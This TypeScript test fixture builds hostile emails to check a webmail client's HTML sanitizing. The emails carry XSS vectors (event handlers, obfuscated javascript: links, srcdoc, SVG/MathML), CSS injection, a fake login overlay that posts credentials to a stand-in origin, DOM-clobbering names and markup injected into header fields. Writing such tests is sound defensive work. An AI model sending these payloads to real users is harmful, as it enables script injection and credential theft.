import { html, type Letter, type Writer } from './letter.ts';

/**
 * Letters that try to attack the reader's window. Each calls the second origin if it succeeds, which the request log
 * then shows.
 */
export const HOSTILE: Record<string, Writer> = {
  hostileScripts: ({ pictures }) => {
    const run = `new Image().src='${pictures}/ran/script'`;
    const link = (address: string, text: string) => `<p><a href="${address}">${text}</a></p>`;
    return lure('Your parcel is waiting', [
      `<script>${run}</script>`,
      `<img src="x" onerror="${run}"><svg onload="${run}"></svg><details open ontoggle="${run}">Details</details>`,
      `<div onclick="${run}" onmouseover="${run}">Where is my parcel?</div>`,
      link(`JaVaScRiPt:${run}`, 'Track it'),
      link(`java&#9;script&colon;${run}`, 'Change the address'),
      link(`&#1;javascript:${run}`, 'Refuse it'),
      `<map name="m"><area shape="default" href="javascript:${run}"></map><img usemap="#m" width="80" height="20" alt="">`,
      `<form action="javascript:${run}"><button formaction="javascript:${run}">Pay two crowns</button></form>`,
      `<svg><a xlink:href="javascript:${run}"><text y="20">Map</text></a><script>${run}</script></svg>`,
      `<math><maction actiontype="statusline" xlink:href="javascript:${run}">x</maction></math>`,
      `<iframe srcdoc="&lt;script&gt;${run}&lt;/script&gt;"></iframe><object data="javascript:${run}"></object>`,
      `<meta http-equiv="refresh" content="0;url=javascript:${run}">`,
    ]);
  },
  hostileStyles: ({ pictures }) => {
    const bare = pictures.replace(/^\w+:/, '');
    const image = (name: string) => `<img src=x onerror="new Image().src='${pictures}/ran/${name}'">`;
    const escaped = image('escape').replace(/[<>"']/g, (char) => `\\${char.charCodeAt(0).toString(16)} `);
    return lure(
      'You have won a garden gnome',
      [
        `<style>a::after { content: "\\3c /style\\3e ${escaped}"; }</style>`,
        `<style>div { p { background: url(${pictures}/ran/nested) } } @import "${pictures}/ran/import.css";</style>`,
        `<style>@import url(${bare}/ran/bare.css);</style><p style="background:url(${bare}/ran/inline)">It is one metre tall.</p>`,
        `<p style="width:expression(new Image().src='${pictures}/ran/expression')">It has a lantern.</p>`,
      ],
      `link="red}\\3c /style\\3e ${escaped}"`,
    );
  },
  hostileOverlays: ({ pictures }) => {
    const form = `<form action="${pictures}/ran/login" method="post"><h2>Your session has expired</h2><input name="dedov_username" placeholder="Username"><input name="dedov_password" type="password" placeholder="Password"><button>Login</button></form>`;
    return lure('Please sign in again', [
      `<div style="position:fixed;inset:0;z-index:99999;background:#fff">${form}</div>`,
      '<div style="position:sticky;top:0;height:400px;background:#fff">Please sign in</div>',
      `<style>.cover { position: absolute !important; top: 0; left: 0; width: 100vw; height: 100vh; background: #fff }</style><div class="cover">${form}</div>`,
      '<div style="margin:-900px 0 0 -900px;width:4000px;height:4000px;background:#fff"></div>',
    ]);
  },
  hostileNames: () =>
    lure('Names that are taken', [
      '<form name="createElement"><input name="body"></form><img name="getElementById" alt="">',
      '<input id="cbx-0" type="checkbox"><div id="mailList">I am the list</div>',
      '<span class="mailto x-btn mailContextMenu toolbar selected">anna.berg@north.example</span>',
      '<p><a href="#">Top</a> <a href="#settings/password">Your password</a> <a href="/webmail/#mail/logout">Leave</a></p>',
      `<p><a href="data:text/html;base64,${Buffer.from('<script>alert(1)</script>').toString('base64')}">A page in a link</a></p>`,
    ]),
  hostileEnvelope: ({ pictures, me }) => {
    const mark = `<img src=x onerror="new Image().src='${pictures}/ran/envelope'">`;
    return {
      ...lure(`Hello ${mark}`, [
        `<p>Write to <a href="mailto:%3Cimg%20src=x%20onerror=alert(1)%3E%20%3Ca@south.example%3E">us</a>.</p>`,
      ]),
      from: { name: `Prize office" <other@south.example>, "${mark}`, address: 'prizes@south.example' },
      to: [me],
      files: [
        { name: `${mark}.txt`, contentType: 'text/plain', contentId: '', content: Buffer.from('Nothing in here.') },
      ],
    };
  },
};

function lure(subject: string, pieces: readonly string[], body = ''): Letter {
  return {
    from: { name: 'Customer service', address: 'service@south.example' },
    subject,
    parts: [
      html(
        `<!DOCTYPE html><html><body ${body}><p>Dear customer,</p>${pieces.join('\n')}<p>Yours sincerely</p></body></html>`,
      ),
    ],
    isJunk: true,
  };
}
